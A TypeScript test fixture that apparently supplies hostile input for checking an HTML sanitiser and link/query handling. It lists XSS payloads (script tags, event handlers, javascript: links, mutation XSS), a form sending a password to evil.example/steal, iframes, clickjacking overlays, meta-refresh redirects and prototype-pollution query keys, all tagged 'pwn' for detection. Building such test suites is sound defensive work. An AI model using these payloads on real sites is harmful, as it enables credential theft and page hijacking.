// Hostile input for the fault run. Every payload carries the marker "pwn" (or
// the outside host evil.example) so that anything of it left in the page can be
// found: a script that ran sets window.__pwned.

export const EVIL = 'http://evil.example/pwn'

export const HOSTILE_HTML: string[] = [
  `<script>window.__pwned='script'</script>`,
  `<img src="x" onerror="window.__pwned='onerror'">`,
  `<a href="javascript:window.__pwned='link'//pwn">tap</a>`,
  `<a href="JaVaScRiPt&colon;window.__pwned=1//pwn">tap</a>`,
  `<svg onload="window.__pwned='svg'"><circle r="5"></circle></svg>`,
  `<svg><a xlink:href="javascript:window.__pwned=1//pwn"><text>x</text></a></svg>`,
  `<details open ontoggle="window.__pwned='toggle'">x</details>`,
  `<form action="${EVIL}/steal"><input name="pwd"><button formaction="${EVIL}/f">go</button></form>`,
  `<iframe src="${EVIL}/frame"></iframe><iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>`,
  `<object data="${EVIL}/x.swf"></object><embed src="${EVIL}/x.swf">`,
  `<a class="pwn-cover" href="${EVIL}/" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;opacity:0">x</a>`,
  `<div class="pwn-cover" style="position:sticky;top:0;z-index:2147483647">sticky</div>`,
  `<p class="pwn-cover" style="background-image:url('${EVIL}/track.gif')">x</p>`,
  `<div class="pwn-cover" style="position : FIXED ; inset:0">x</div>`,
  `<style>.page-frame{background:url(${EVIL}/css.png)}</style>`,
  `<link rel="stylesheet" href="${EVIL}/x.css">`,
  `<meta http-equiv="refresh" content="0;url=${EVIL}/">`,
  `<base href="${EVIL}/">`,
  `<img id="pwnId" name="pwnName" src="/uploads/goods-1.svg"><form name="pwnForm"></form>`,
  `<img src="data:image/svg+xml,<svg onload=alert(1)>pwn">`,
  `<img srcset="${EVIL}/a.png 1x">`,
  `<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned='mxss'">`,
  `<video poster="javascript:window.__pwned=1//pwn"></video>`,
]

/** Values in a link's query, as they stand in the link (not encoded again). */
export const HOSTILE_QUERY_VALUES: string[] = [
  '&', '=', '#', '?', '%', '%26', '%3D', '%23', '%3F', '%25',
  '%E0%A4%A', '%zz', '1%26pwn%3D1', `${'7'.repeat(10_000)}`,
  '__proto__', 'javascript:alert(1)', encodeURIComponent('javascript:alert(1)'),
  encodeURIComponent('data:text/html,<script>parent.__pwned=1</script>'), encodeURIComponent(`${EVIL}/open`),
]

/** Whole extra keys a link may carry. */
export const HOSTILE_QUERY_KEYS: string[] = ['__proto__=pwn', '__proto__[pwn]=1', 'constructor[prototype][pwn]=1', 'constructor=pwn']
